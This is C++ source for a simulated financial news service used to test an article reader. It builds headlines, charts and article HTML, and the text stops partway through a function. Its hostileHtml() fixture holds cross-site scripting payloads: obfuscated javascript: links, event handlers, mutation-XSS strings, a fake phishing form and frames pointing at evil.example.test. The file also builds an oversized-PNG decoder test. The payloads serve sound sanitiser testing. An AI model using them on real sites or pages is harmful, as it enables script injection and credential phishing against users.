// SPDX-License-Identifier: Apache-2.0
#include "news_desk.h"

#include "catalogue.h"
#include "sim_random.h"

#include <algorithm>
#include <array>
#include <cctype>
#include <cmath>
#include <cstdio>
#include <vector>

namespace veltroa::devservice {

namespace {

// A small price-line picture, inline so that it shows without any network.
constexpr std::string_view kFigurePng =
    "data:image/"
    "png;base64,iVBORw0KGgoAAAANSUhEUgAAAPAAAABaCAIAAAAJsExNAAADVklEQVR42u3dy43cMBBF0doKTmAAp+"
    "FkHZcTslc24J5h61OiWOQB3mqAgchXl9X8Mz4+vhNNo9i2b0TTCNAEaCJAEwGaCNAEaCJAEwGaCNB99OPXz7/iRlHHAP1JbDBd1zFAfx4bQBc1DdD/"
    "YtP+C+1x7HHTAP0lu5iu6FiIzVcxAHRF0wDdCgCmT3gC6HFj83h4xjTtuquAfiY2gC5nWkjPmM6l+dkkHWID6JlMC+"
    "l55HzDNEDfkj8AXcW0kGkAfR/Q/X0LgcH0TKaF9AzoW4Hu7FsIDKBn8i2kZ0zfWvHOSTqWovOis4Ae37eoi/"
    "LRfeXXUwWgu01gnw5WlLte8tODEn+0579Svr7afZ5Zvu2M0aGwznD76H/"
    "Nd0+qTjxMsWCSzvJtz07d68e6Yo5+c8OC3KNBgE5nOjd2Mc0osNHEcylciul0647G6GgE5wG6YdnIMV4K6AbTWWPKmInmrJEyoG+"
    "t7K0zVLGys5iez/"
    "OYLz0DGtCcrd3AFqnjnvIAWpKeyvPgLKALAf22VIDG9FSeAxrQgObs1EPDwevVLlsMHhLFUylAS2Yz16gw0CVYGb+Q+xeZq7TPRiHDqKv/lqkxT/"
    "cUeosD0I8x3WE767ntmnVprgp0ob7pKyjtjb990Hn90ONF6oBHWFvuv3W9A0CNT0xAM6AfY/qp4dfOXfN137ArBnTdubCe1yqsvBnw/"
    "UqhDccznQdZ1j1Az7aKAejhGHJoj3sJQI/jxWpAJ9Z3ta7za30BPVV9WRcp2aL0BNA0SXpB/98AvZ19RyNxUnPNJuHevaxax5WrJhtrY673TL+cs8/"
    "1qtUvR43TDf2OyxFX7rT4ZcvJ0Oes2XPBnqgAur91cWUbQHqu9TAPmvOB3rnBN73/"
    "YIYE0Nend+IQtbe+aQLo0z9rrHsD9NZ8+eEmr0XlnAl82wV01hzz/"
    "v6JqAD6unVxaN3kvp9RUTlnBd+OAb0lPe93x5QIoAH9SlFsTw930DzgmZe61nUFunFmUzDOLdby6hmgt+"
    "apepE40chZ96mif5yqnzceJEmz7nmgt7PvzkvS0vOgQOtppCRp7g0ENF1M0tIBoOdhGs2ALg+"
    "0gQegZ2aaJ4Ceh2luAJoATQRoIkATAZoI0ARoIkATAZooRb8BLXpK3cmwCq8AAAAASUVORK5CYII=";

// Picked by hash modulo the table size, so adding or removing an entry reassigns publishers for an
// existing seed.
constexpr std::string_view kPublishers[] = {
    "Reuters",
    "Bloomberg",
    "Barron's",
    "MarketWatch",
    "Yahoo Finance",
    "Investor's Business Daily",
    "The Wall Street Journal",
    "Financial Times",
    "CNBC",
    "Motley Fool",
    "Zacks",
    "Benzinga",
};

// The position of a title matters: entry i gets key 1000 + i, an age of 240 * 1.5^i seconds and a
// body kind from i % 10. Entries 3, 13 and 23 therefore fail to fetch and 7, 17 and 27 have no
// readable content. Inserting a title in the middle changes the uuid and age of those after it.
constexpr std::string_view kMarketTitles[] = {
    "Stocks edge higher as investors weigh fresh inflation data",
    "Treasury yields slip after softer jobs report",
    "S&P 500 notches another record close led by chipmakers",
    "Dollar steadies as traders pare bets on rate cuts",
    "Oil prices climb on supply worries in the Middle East",
    "Nasdaq falls as megacap tech stocks retreat",
    "Gold hovers near record high as central banks keep buying",
    "Small caps rally as the Russell 2000 outpaces large caps",
    "Wall Street braces for a busy week of earnings",
    "Fed minutes show officials split on the pace of easing",
    "Bitcoin tops $95,000 as crypto funds draw inflows",
    "European shares close lower as luxury stocks slide",
    "Nikkei hits a three-month high on a weaker yen",
    "Volatility index jumps as options traders seek protection",
    "Energy stocks lead the market as crude rallies",
    "Retail sales beat forecasts, lifting consumer stocks",
    "Bond market rally extends as inflation cools",
    "Hang Seng rebounds on stimulus hopes",
    "Copper rises to a six-week high on demand outlook",
    "Stock market today: Dow slips while Nasdaq edges up",
    "Strategists raise year-end targets for the S&P 500",
    "Utilities and staples outperform as investors turn defensive",
    "Natural gas futures swing on winter weather forecasts",
    "IPO market heats up with three listings this week",
    "Bank stocks gain after stress test results",
    "Semiconductor index swings as export rules tighten",
    "Pound climbs against the dollar after UK data",
    "Consumer confidence falls to a four-month low",
    "Homebuilders rally as mortgage rates ease",
    "Markets wrap: stocks end a volatile week little changed",
};

// The constructor fills in {name}, {symbol} and {sector}. An instrument takes five consecutive
// entries from a hashed start, wrapping at the end, so the table needs at least five entries to
// avoid repeated headlines.
constexpr std::string_view kStockTitles[] = {
    "{name} shares climb after quarterly revenue beats estimates",
    "Analysts lift {name} price targets ahead of earnings",
    "{name} ({symbol}) slips as investors rotate out of {sector}",
    "Is {name} stock a buy after its recent run?",
    "{name} announces a new share buyback programme",
    "Options traders brace for a big move in {symbol}",
    "What to watch when {name} reports next week",
    "{name} chief executive outlines growth plans at investor day",
};

// Unlike the stock titles, these are used in full and in table order, so the table's size is also
// the number of stories per crypto instrument.
constexpr std::string_view kCryptoTitles[] = {
    "{name} jumps as fund inflows accelerate",
    "{name} slides as traders take profits after the rally",
    "{name} volatility spikes ahead of options expiry",
    "Why {name} is moving today",
};

// The key must not be empty: an empty key matches wherever the search resumes, so the loop would
// not end.
std::string replaceAll(std::string text, std::string_view key, std::string_view value)
{
    // The search resumes behind the inserted value, so a value that itself contains the key is not
    // expanded again.
    for (std::size_t at = text.find(key); at != std::string::npos; at = text.find(key, at + value.size()))
        text.replace(at, key.size(), value);
    return text;
}

std::string lower(std::string_view s)
{
    std::string out(s);
    // The unsigned char parameter matters: std::tolower is undefined for negative values other
    // than EOF, which bytes above 0x7f can be where char is signed.
    std::transform(out.begin(), out.end(), out.begin(), [](unsigned char c) { return std::tolower(c); });
    return out;
}

// Formats two hashes of the same seed and key as a version 4 style UUID, so a story keeps its uuid
// across restarts with the same seed. The differing last arguments keep the two hashes apart. The
// first eight digits are the top 32 bits of the first hash; links and picture names use them as a
// short id.
std::string uuidOf(std::uint64_t seed, std::uint64_t key)
{
    const std::uint64_t a = hashOf(seed, key, 0x7575);
    const std::uint64_t b = hashOf(seed, key, 0x6964);
    char text[40];
    // The fixed 4 is the version digit. OR-ing 0x8000 onto 14 bits puts the variant digit in the
    // range 8 to b: 0x1234 becomes 9234. The text is 36 characters plus the terminator, which fits
    // the 40-byte buffer.
    std::snprintf(text, sizeof text, "%08x-%04x-4%03x-%04x-%012llx", static_cast<unsigned>(a >> 32),
                  static_cast<unsigned>((a >> 16) & 0xffff), static_cast<unsigned>(a & 0xfff),
                  static_cast<unsigned>(0x8000 | ((b >> 48) & 0x3fff)),
                  static_cast<unsigned long long>(b & 0xffffffffffffULL));
    return text;
}

// "Apple Inc." reads "Apple" in a headline.
std::string brandOf(std::string name)
{
    // The comma form comes before the plain " Inc." so that "Example, Inc." becomes "Example" and
    // not "Example,". The first match returns, so at most one suffix is removed.
    for (std::string_view suffix : {", Inc.", " Inc.", " Incorporated", " Corporation", " Corp.", " Company (The)",
                                    " Company", " plc", " PLC", " SE", " N.V.", " Co."}) {
        // The strict size comparison keeps a name that consists of nothing but a suffix from
        // becoming empty.
        if (name.size() > suffix.size() && name.ends_with(suffix))
            return name.substr(0, name.size() - suffix.size());
    }
    return name;
}

// Turns a title into a URL part: letters and digits are lowered, and a run of other characters
// becomes one hyphen, so "S&P 500 notches" gives "s-p-500-notches". The cut at 60 characters can
// make two titles equal; the callers append part of the uuid to tell them apart.
std::string slugOf(std::string_view title)
{
    std::string slug;
    for (char c : title) {
        if (std::isalnum(static_cast<unsigned char>(c)))
            slug += static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
        else if (!slug.empty() && slug.back() != '-')
            slug += '-';
    }
    while (!slug.empty() && slug.back() == '-')
        slug.pop_back();
    return slug.substr(0, 60);
}

// Counts the characters of the text a reader would extract: tags and the contents of
// script and style elements are not text.
std::size_t textLength(std::string_view html)
{
    // A small state machine: skipUntil is non-empty inside a script or style element and holds the
    // end tag being waited for, while inTag covers the span from '<' to '>' of other tags. If the
    // end tag is absent, the rest of the text counts as nothing.
    std::size_t n = 0;
    bool inTag = false;
    std::string_view skipUntil;
    for (std::size_t i = 0; i < html.size(); ++i) {
        if (!skipUntil.empty()) {
            if (html.substr(i, skipUntil.size()) == skipUntil) {
                // Stops on the last character of the end tag; the loop's own ++i then steps past
                // it.
                i += skipUntil.size() - 1;
                skipUntil = {};
            }
            continue;
        }
        const char c = html[i];
        if (inTag) {
            inTag = c != '>';
            continue;
        }
        if (c == '<') {
            // Setting skipUntil also swallows the rest of the opening tag, attributes included.
            // substr shortens itself near the end of the text, so a '<' in the last few characters
            // is no problem.
            if (html.substr(i, 7) == "<script")
                skipUntil = "</script>";
            else if (html.substr(i, 6) == "<style")
                skipUntil = "</style>";
            else
                inTag = true;
            continue;
        }
        // Newlines add nothing to the length, including those inside preformatted text.
        if (c == '\n')
            continue;
        // UTF-8 continuation bytes have the form 10xxxxxx. Skipping them makes the two bytes C3 A9
        // count as one character.
        if ((static_cast<unsigned char>(c) & 0xc0) != 0x80) // count code points, not bytes
            ++n;
    }
    return n;
}

// ---------------------------------------------------------------------------------------------
// Pictures: small PNG charts drawn here, so that articles have pictures without any network.

std::uint32_t crc32(const std::string &bytes, std::size_t from)
{
    // The lookup table for the reflected CRC-32 that PNG uses is built once, on the first call;
    // initialisation of a local static is thread-safe.
    static const auto table = [] {
        std::array<std::uint32_t, 256> t{};
        for (std::uint32_t n = 0; n < 256; ++n) {
            std::uint32_t c = n;
            for (int k = 0; k < 8; ++k)
                c = (c & 1) ? 0xedb88320u ^ (c >> 1) : c >> 1;
            t[n] = c;
        }
        return t;
    }();
    // The register starts as all ones and is inverted at the end, as the PNG checksum requires.
    // Starting at `from` lets chunk() leave out what already stands in the string before the chunk
    // type.
    std::uint32_t c = 0xffffffffu;
    for (std::size_t i = from; i < bytes.size(); ++i)
        c = table[(c ^ static_cast<unsigned char>(bytes[i])) & 0xff] ^ (c >> 8);
    return c ^ 0xffffffffu;
}

// Appends the most significant byte first, the order PNG uses for lengths, dimensions and
// checksums and zlib for its trailer: 0x01020304 becomes 01 02 03 04.
void putBig32(std::string &out, std::uint32_t v)
{
    for (int shift = 24; shift >= 0; shift -= 8)
        out += static_cast<char>((v >> shift) & 0xff);
}

// Appends one PNG chunk: length, type, data, CRC. The length counts the data alone, while the CRC
// covers type and data, which is why start is taken after the length has been written. The type
// must be four characters long.
void chunk(std::string &png, const char *type, const std::string &data)
{
    putBig32(png, static_cast<std::uint32_t>(data.size()));
    const std::size_t start = png.size();
    png += type;
    png += data;
    putBig32(png, crc32(png, start));
}

std::string header(std::uint32_t width, std::uint32_t height)
{
    std::string ihdr;
    putBig32(ihdr, width);
    putBig32(ihdr, height);
    // The explicit length is needed because the literal contains zero bytes; without it the string
    // would end after the first two and the header would fall short of its 13 bytes.
    ihdr += std::string("\x08\x02\x00\x00\x00", 5); // 8-bit RGB, no interlace
    return ihdr;
}

// An RGB picture as PNG, its pixel rows in stored (uncompressed) deflate blocks.
std::string encodePng(int width, int height, const std::vector<std::uint8_t> &rgb)
{
    // PNG wants a filter byte in front of each row, hence 1 + 3 * width bytes per row. A 640 by
    // 240 picture gives 240 * 1921 = 461,040 bytes. The caller must supply at least width * height
    // * 3 bytes in rgb.
    std::string raw;
    raw.reserve(static_cast<std::size_t>(height) * (1 + 3 * static_cast<std::size_t>(width)));
    for (int y = 0; y < height; ++y) {
        // Filter type 0: the row's bytes follow unchanged.
        raw += '\0';
        raw.append(reinterpret_cast<const char *>(rgb.data()) + static_cast<std::size_t>(y) * 3 * width,
                   static_cast<std::size_t>(3 * width));
    }
    std::string zlib("\x78\x01", 2);
    // The at == 0 condition lets an empty picture still get one final block, without which the
    // deflate stream would have no end.
    for (std::size_t at = 0; at < raw.size() || at == 0;) {
        // A stored block has a 16-bit length, so longer data is split. The 461,040 bytes of a 640
        // by 240 picture become seven full blocks and a last one of 2,295 bytes.
        const std::size_t length = std::min<std::size_t>(65535, raw.size() - at);
        const bool last = at + length >= raw.size();
        // Bit 0 marks the final block and the two type bits stay 0 for "stored". The remaining
        // bits are padding, so the length can start on the next whole byte.
        zlib += static_cast<char>(last ? 1 : 0);
        // Length and its complement go low byte first, unlike the big-endian numbers elsewhere in
        // a PNG. For 2,295 (0x08F7) the four bytes are F7 08 08 F7.
        zlib += static_cast<char>(length & 0xff);
        zlib += static_cast<char>(length >> 8);
        zlib += static_cast<char>(~length & 0xff);
        zlib += static_cast<char>((~length >> 8) & 0xff);
        zlib.append(raw, at, length);
        at += length;
        if (last)
            break;
    }
    // Adler-32, which closes a zlib stream. It runs over the raw rows and not over the block
    // headers, with b in the upper half of the result.
    std::uint32_t a = 1, b = 0;
    for (char c : raw) {
        a = (a + static_cast<unsigned char>(c)) % 65521;
        b = (b + a) % 65521;
    }
    putBig32(zlib, (b << 16) | a);

    std::string png("\x89PNG\r\n\x1a\n", 8);
    chunk(png, "IHDR", header(static_cast<std::uint32_t>(width), static_cast<std::uint32_t>(height)));
    chunk(png, "IDAT", zlib);
    chunk(png, "IEND", {});
    return png;
}

// A price line over a few days on the dark surface of the application, rising or falling.
std::string chartPng(std::uint64_t key, int width, int height)
{
    // The drawing depends on nothing but key, width and height, so repeated requests for a picture
    // give identical bytes. The width must be at least 1, as the code below reads the first and
    // last value.
    std::vector<std::uint8_t> rgb(static_cast<std::size_t>(width) * height * 3);
    // Blends a colour over the pixel already there; alpha 1 replaces it. Points outside the
    // picture are dropped, so the drawing loops need no clipping.
    const auto put = [&](int x, int y, std::array<int, 3> colour, double alpha) {
        if (x < 0 || y < 0 || x >= width || y >= height)
            return;
        auto *p = &rgb[(static_cast<std::size_t>(y) * width + x) * 3];
        for (int c = 0; c < 3; ++c)
            p[c] = static_cast<std::uint8_t>(std::lround(p[c] * (1 - alpha) + colour[c] * alpha));
    };
    for (int y = 0; y < height; ++y) {
        for (int x = 0; x < width; ++x) {
            const bool grid = (y % 60 == 59) || (x % 80 == 79);
            put(x, y, grid ? std::array{31, 31, 36} : std::array{21, 23, 28}, 1);
        }
    }
    std::vector<double> value(static_cast<std::size_t>(width));
    double v = 0;
    for (int x = 0; x < width; ++x) {
        // Steps are hashed from the key and the column, so a wider picture with the same key
        // starts with the same walk as a narrower one, before scaling.
        v += (unitOf(hashOf(key, static_cast<std::uint64_t>(x))) - 0.49) * 0.06;
        value[static_cast<std::size_t>(x)] = v;
    }
    const auto [low, high] = std::minmax_element(value.begin(), value.end());
    // The lower bound keeps the division below from being by zero when the line is flat, as with a
    // single column.
    const double span = std::max(1e-9, *high - *low);
    const bool rising = value.back() >= value.front();
    const std::array<int, 3> line = rising ? std::array{34, 197, 94} : std::array{244, 63, 94};
    int previous = -1;
    for (int x = 0; x < width; ++x) {
        // Rows count downwards, so the distance is taken from the highest value. The line keeps a
        // tenth of the height free above and below: at height 240 the maximum lands on row 24 and
        // the minimum on row 216.
        const int y = static_cast<int>(
            std::lround(height * 0.1 + (*high - value[static_cast<std::size_t>(x)]) / span * height * 0.8));
        // The tint starts two rows down because the line itself covers the row below y.
        for (int fill = y + 2; fill < height; ++fill)
            put(x, fill, line, 0.10);
        // Joins this column to the previous one vertically, so a steep step leaves no gap. From
        // row 100 to row 104 the line covers rows 99 to 105, one extra at either end for
        // thickness. The first column has no predecessor and draws around its own row.
        const int from = previous < 0 ? y : std::min(previous, y);
        const int to = previous < 0 ? y : std::max(previous, y);
        for (int yy = from - 1; yy <= to + 1; ++yy)
            put(x, yy, line, 1);
        previous = y;
    }
    return encodePng(width, height, rgb);
}

// A PNG whose header announces a picture far too large to decode; its data is never read.
std::string hugePng()
{
    std::string png("\x89PNG\r\n\x1a\n", 8);
    // At three bytes a pixel, these dimensions announce 4.8 billion bytes of picture.
    chunk(png, "IHDR", header(40000, 40000));
    // A complete but empty zlib stream: two header bytes, one final stored block of length zero,
    // and the Adler-32 of no data, which is 1. The length of 11 must be given because of the
    // embedded zero bytes.
    chunk(png, "IDAT", std::string("\x78\x01\x01\x00\x00\xff\xff\x00\x00\x00\x01", 11));
    chunk(png, "IEND", {});
    return png;
}

// Only the characters a host name and port are made of; anything else falls back to the default.
std::string safeOrigin(std::string_view origin)
{
    constexpr std::string_view prefix = "http://";
    if (!origin.starts_with(prefix) || origin.size() == prefix.size() || origin.size() > 200)
        return "http://localhost:3000";
    for (char c : origin.substr(prefix.size())) {
        if (!(std::isalnum(static_cast<unsigned char>(c)) || c == '.' || c == '-' || c == ':' || c == '[' || c == ']'))
            return "http://localhost:3000";
    }
    return std::string(origin);
}

// Every element the reader draws, with pictures served by this service.
std::string showcaseHtml(std::string_view uuid, std::string_view origin)
{
    // picture() accepts exactly eight hex digits after "chart-" or "wide-", so the id must stay
    // the first group of the uuid.
    const std::string id(uuid.substr(0, 8));
    const std::string media = std::string(origin) + "/media/news/";
    std::string h;
    h += "<p>It was a week for the record books. <strong>The S&amp;P 500 rose 2.4%</strong>, its best week since "
         "spring, while <em>small caps</em> did even better. Inline formats all appear here: <b>bold</b>, "
         "<i>italic</i>, <u>underlined</u>, <s>struck</s>, <del>deleted</del>, <ins>inserted</ins>, H<sub>2</sub>O, "
         "x<sup>2</sup>, <small>small print</small>, <mark>a marked phrase</mark>, <code>inline.code()</code>, "
         "<span>a plain span</span> and a line<br>break. Links of each kind: <a href=\"https://www.sec.gov/\">an https "
         "link</a>, <a href=\"http://www.example.com/\">an http link</a> and <a href=\"mailto:desk@example.com\">a "
         "mail link</a>.</p>\n";
    h += "<h2>A second-level heading</h2>\n<p>Followed by a paragraph, and then a third-level heading.</p>\n";
    h += "<h3>A third-level heading</h3>\n";
    h += "<ul><li>A bulleted item</li><li>Another, with a nested list:<ul><li>nested one</li><li>nested two</li>"
         "</ul></li><li>And a last item</li></ul>\n";
    h += "<ol><li>A numbered item</li><li>Another numbered item</li></ol>\n";
    h += "<blockquote><p>A block quote of two paragraphs. &ldquo;The market climbs a wall of worry,&rdquo; as the "
         "saying goes.</p><p>Its second paragraph keeps the line on the left.</p></blockquote>\n";
    h += "<figure><img src=\"" + media + "chart-" + id
        + ".png\" alt=\"Weekly price line\" width=\"640\" "
          "height=\"240\"><figcaption>A figure with its caption: the week in one line. Chart: simulated data."
          "</figcaption></figure>\n";
    h += "<figure><img src=\"" + media + "wide-" + id
        + ".png\" alt=\"A wide chart\"><figcaption>A picture wider "
          "than the body is shown at the body's width, its height in proportion.</figcaption></figure>\n";
    h += "<pre>Symbol  Close     Change   Volume        Note\n"
         "SPY     602.55    +2.41%   81,204,331    a preformatted table wider than the body scrolls sideways\n"
         "QQQ     529.10    +3.02%   44,871,902\n"
         "IWM     243.70    +4.11%   39,004,117</pre>\n";
    h += "<hr>\n";
    // "missing" matches none of the names picture() knows, which is what makes this image fail to
    // load.
    h += "<figure><img src=\"" + media
        + "missing.png\" alt=\"A picture the service no longer has\">"
          "<figcaption>A picture that fails to load shows its alt text in a thin frame.</figcaption></figure>\n";
    h += "<img src=\"" + media + "huge.png\" alt=\"A picture too large to decode\">\n";
    return h;
}

// One of every family of tricks a page can play on a reader.
std::string hostileHtml()
{
    // A raw string, so quotes and line breaks reach the page as typed. Editing must preserve the
    // characters exactly: one link depends on a real tab inside its href, and the unclosed and
    // stray tags are part of the test cases. Reformatting this block would change what it
    // exercises.
    return R"html(
<h2>Scripts and styles, wherever they hide</h2>
<p>Text<script>alert(1)</script> around a script.<style>p { display: none }</style></p>
<svg><script>alert('svg')</script><style>*{}</style><text>svg text</text></svg>
<math><mi>x</mi><style>y</style></math>
<noscript><p>Please enable JavaScript</p><script>alert(2)</script></noscript>
<template><p>template text</p><script>alert(3)</script></template>
<h2>Event handlers of every shape</h2>
<p onclick="steal()" ONMOUSEOVER='x()' onload=y on-click=1 onerror>Handlers in every quoting style.</p>
<div/onmouseover='alert(1)'>A handler after a slash.</div>
<img src="https://ads.example.test/pixel.png" onerror="alert(1)" onload=alert(2) alt="Tracking pixel" width="1" height="1">
<body onload=alert(4)><details open ontoggle=alert(5)><summary>A summary</summary>Details text.</details>
<h2>Links that are not links</h2>
<p><a href="javascript:alert(1)">plain javascript</a>, <a href="JaVaScRiPt:alert(1)">mixed case</a>,
<a href="&#106;avascript:alert(1)">decimal entity</a>, <a href="&#x6A&#x61vascript:alert(1)">hex entity</a>,
<a href="javascript&colon;alert(1)">named colon</a>, <a href="  &#1;javascript:alert(1)">leading control</a>,
<a href="java	script:alert(1)">tab inside</a>, <a href="jav&#x09;a&#x0A;script:alert(1)">entity tab and newline</a>,
<a href="java&#0;script:alert(1)">NUL inside</a>, <a href="vbscript:msgbox(1)">vbscript</a>,
<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data link</a>,
<a href="file:///etc/passwd">file link</a> and, for contrast, <a href=" HTTPS://www.sec.gov/ ">a real one</a>.</p>
<h2>Forms and frames</h2>
<form action="https://phish.example.test/"><form><input value="secret"><button>Verify your account</button>
<p>Text inside a form</p></form></form>
<iframe src="https://evil.example.test/"><p>frame fallback</p></iframe><frameset><frame src="x"></frameset>
<object data="https://evil.example.test/x.swf"><param name="a" value="b">object fallback</object>
<embed src="https://evil.example.test/y.swf">
<h2>The head of another page</h2>
<base href="javascript:alert(1)//"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">
<link rel="stylesheet" href="https://evil.example.test/x.css"><title>A title</title>
<p><a href="/relative/path">A relative link</a> resolves against the story's own page, never a base element.</p>
<h2>Comments and CDATA</h2>
<!-- <script>alert(1)</script><img src="https://evil.example.test/c.png"> -->
<!--[if IE]><script>alert(1)</script><![endif]-->
<![CDATA[<script>alert(1)</script>]]>
<svg><![CDATA[<img src="https://evil.example.test/d.png">]]></svg>
<h2>Broken markup</h2>
<p><b>bold <i>both</b> italic</i> plain
<ul><li>one<li>two</ul>
<table><tr><td>cell a<td>cell b</table>
</p></div>Stray end tags</b></a>
<h2>Payloads that change when serialised and parsed again</h2>
<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>
<svg></p><style><a id="</style><img src=1 onerror=alert(1)>"></style></svg>
<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>
<p>The end of the tricks.</p>
)html";
}

} // namespace

NewsDesk::NewsDesk(std::uint64_t seed, std::int64_t startTime)
{
    // Returns the same publisher for the same seed and key. The index uses the hash shifted by
    // eight bits, while the test for a missing publisher uses the whole value. itemJson() leaves
    // the member out when the string is empty.
    auto publisherFor = [&](std::uint64_t key) -> std::string {
        const std::uint64_t h = hashOf(seed, key, 0x7075);
        if (h % 7 == 3)
            return {}; // some stories come without a publisher
        return std::string(kPublishers[(h >> 8) % std::size(kPublishers)]);
    };
    // Every tenth story cannot be fetched and every tenth, offset, has no readable body.
    auto bodyFor = [this] {
        // Evaluated before the story is appended, so the size equals the index the new story will
        // get. The counter runs on from the market titles into the instrument stories.
        const std::size_t n = m_stories.size() % 10;
        return n == 3 ? Body::FetchFailed : n == 7 ? Body::NotReadable : Body::Readable;
    };
    // The key fixes uuid and publisher, so distinct stories need distinct keys. An empty symbol
    // marks a general market story, which news() relies on.
    auto add = [&](std::uint64_t key, std::string title, std::int64_t ageSeconds, std::string symbol) {
        Story s;
        s.uuid = uuidOf(seed, key);
        s.publisher = publisherFor(key);
        // Must come before the title is moved into the story, since the slug is made from it.
        s.link = "https://finance.yahoo.com/news/" + slugOf(title) + "-" + s.uuid.substr(0, 8) + ".html";
        s.title = std::move(title);
        // Publish times are fixed here relative to startTime, so stories grow older while the
        // service runs.
        s.publishTime = startTime - ageSeconds;
        s.symbol = std::move(symbol);
        s.body = bodyFor();
        m_stories.push_back(std::move(s));
    };

    double age = 240; // the newest story is four minutes old; each older one a little further back
    for (std::size_t i = 0; i < std::size(kMarketTitles); ++i) {
        add(1000 + i, std::string(kMarketTitles[i]), static_cast<std::int64_t>(age), {});
        // Ages grow geometrically: 240, 360, 540, 810 seconds and so on, up to about 355 days for
        // the thirtieth title.
        age *= 1.5;
    }
    for (const Instrument &in : instruments()) {
        if (!in.hasNews)
            continue;
        const bool crypto = in.kind == InstrumentKind::Crypto;
        std::string name = brandOf(std::string(in.longName.empty() ? in.shortName : in.longName));
        // "Bitcoin USD" reads "Bitcoin" in a headline. Without " USD" in the name, find returns
        // npos and substr keeps the whole of it.
        if (crypto)
            name = name.substr(0, name.find(" USD"));
        const std::size_t count = crypto ? std::size(kCryptoTitles) : 5;
        // A hashed starting point gives instruments different headlines. With start 6 and eight
        // templates, the five stories use entries 6, 7, 0, 1 and 2.
        const std::uint64_t start = hashOf(seed, hashText(in.symbol)) % std::size(kStockTitles);
        for (std::size_t j = 0; j < count; ++j) {
            std::string title(crypto ? kCryptoTitles[j] : kStockTitles[(start + j) % std::size(kStockTitles)]);
            title = replaceAll(std::move(title), "{name}", name);
            title = replaceAll(std::move(title), "{symbol}", in.symbol);
            title = replaceAll(std::move(title), "{sector}", lower(in.company.sector));
            const double u = unitOf(hashOf(seed, hashText(in.symbol), j, 0x6167));
            // From about ten minutes to about six days.
            const auto ageSeconds = static_cast<std::int64_t>(600 * std::pow(850.0, (j + u) / count));
            // The key combines symbol and position, so instruments sharing a headline template
            // still get different uuids; uuidOf() mixes in the seed.
            add(hashOf(hashText(in.symbol), j), std::move(title), ageSeconds, std::string(in.symbol));
        }
    }
    // Market stories that show what the reader must cope with: every element it draws, every
    // trick it must not fall for, and bodies built to cost time and memory.
    const struct
    {
        std::uint64_t key;
        const char *title;
        std::int64_t age;
        Body body;
        bool publisher;
    } specials[] = {
        {900, "Inside the rally: charts, quotes and tables from a record week", 90, Body::Showcase, true},
        {901, "Markets wrap: the page that tries every trick in the book", 1500, Body::Hostile, true},
        {902, "The longest market wrap ever filed: five megabytes of tape", 5400, Body::Large, true},
        {903, "Analysts go ten thousand layers deep into the yield curve", 16000, Body::Deep, false},
    };
    // These are appended directly and not through add(), because their body and publisher are set
    // by the table and not by position or hash. Their keys stay below the 1000 at which the market
    // titles start, and their empty symbol makes them market stories.
    for (const auto &special : specials) {
        Story s;
        s.uuid = uuidOf(seed, special.key);
        s.title = special.title;
        s.publisher = special.publisher ? "Veltroa Wire" : "";
        s.link = "https://finance.yahoo.com/news/" + slugOf(s.title) + "-" + s.uuid.substr(0, 8) + ".html";
        s.publishTime = startTime - special.age;
        s.body = special.body;
        m_stories.push_back(std::move(s));
    }
    // Must run after the last story is added, since bodies were assigned by insertion index.
    // news() depends on this order to return the newest matches when it stops at the limit.
    // Stories with equal times keep their insertion order.
    std::stable_sort(m_stories.begin(), m_stories.end(),
                     [](const Story &a, const Story &b) { return a.publishTime > b.publishTime; });
}

// Json is an ordered_json, so the members are written in the order they are set here. article()
// and news() share this form, so a story looks the same in both.
Json NewsDesk::itemJson(const Story &s) const
{
    Json item = Json::object();
    item["uuid"] = s.uuid;
    item["title"] = s.title;
    if (!s.publisher.empty())
        item["publisher"] = s.publisher;
    item["link"] = s.link;
    item["providerPublishTime"] = s.publishTime;
    item["type"] = "STORY";
    item["relatedTickers"] = s.symbol.empty() ? Json::array() : Json::array({s.symbol});
    return item;
}

Json NewsDesk::news(std::string_view query, std::size_t limit) const
{
    // Both the query and the titles are lowered, which makes the title search ignore case for
    // ASCII letters.
    std::string q = lower(query);
    // For a blank query, find_first_not_of returns npos and this clears the string. In the next
    // line npos + 1 wraps to 0, a valid position in an empty string, so the query ends up empty
    // and selects the market stories.
    q.erase(0, q.find_first_not_of(" \t"));
    q.erase(q.find_last_not_of(" \t") + 1);
    const Instrument *instrument = findInstrument(q);
    Json items = Json::array();
    for (const Story &s : m_stories) {
        if (items.size() >= limit)
            break;
        // Three cases in order: an empty query or "stock market" selects stories without a symbol,
        // a known instrument selects its own stories, and other text is searched in the titles of
        // market and instrument stories alike. A limit of 0 yields an empty list.
        bool match;
        if (q.empty() || q == "stock market")
            match = s.symbol.empty();
        else if (instrument)
            match = s.symbol == instrument->symbol;
        else
            match = lower(s.title).find(q) != std::string::npos;
        if (match)
            items.push_back(itemJson(s));
    }
    return Json{{"items", std::move(items)}};
}

std::optional<Json> NewsDesk::article(std::string_view uuid, std::string_view origin) const
{
    // The uuid must match in full and in lower case. An unknown one gives nullopt, whereas a known
    // story without a usable body still returns its item, with ok set to false and a reason.
    const auto it = std::find_if(m_stories.begin(), m_stories.end(), [&](const Story &s) { return s.uuid == uuid; });
    if (it == m_stories.end())
        return std::nullopt;
    Json body = Json::object();
    if (it->body != Body::FetchFailed && it->body != Body::NotReadable) {
        // The origin is reduced to a plain host here, before articleHtml() puts it into attributes
        // unescaped. The page is built anew on each call, the five-megabyte one included.
        const std::string html = articleHtml(*it, safeOrigin(origin));
        body["ok"] = true;
        body["contentHtml"] = html;
        body["length"] = textLength(html);
    } else {
        body["ok"] = false;
        body["reason"] = it->body == Body::FetchFailed ? "fetch" : "no-readable-content";
    }
    return Json{{"item", itemJson(*it)}, {"article", std::move(body)}};
}

std::optional<std::string> NewsDesk::picture(std::string_view name) const
{
    if (name == "huge")
        return hugePng();
    // Yields the drawing key if the name is the prefix plus exactly eight hex digits, without a
    // ".png" ending: "chart-1a2b3c4d" qualifies. The digits are not checked against the stories,
    // so an id that belongs to none of them still gets a picture.
    const auto keyed = [&](std::string_view prefix) -> std::optional<std::uint64_t> {
        if (!name.starts_with(prefix) || name.size() != prefix.size() + 8)
            return std::nullopt;
        const std::string_view id = name.substr(prefix.size());
